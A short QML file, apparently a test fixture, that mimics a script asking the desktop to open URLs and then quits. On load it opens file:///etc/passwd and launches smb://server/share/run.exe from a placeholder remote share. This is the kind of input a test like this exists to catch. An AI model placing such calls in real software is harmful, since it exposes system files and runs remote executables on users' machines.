import QtQuick

// Hands addresses to the desktop as a description's script would, and ends the run.
QtObject {
    function activatWindow() {
    }

    Component.onCompleted: {
        Qt.openUrlExternally("file:///etc/passwd")
        Qt.openUrlExternally("smb://server/share/run.exe")
        Qt.callLater(Qt.exit, 0)
    }
}
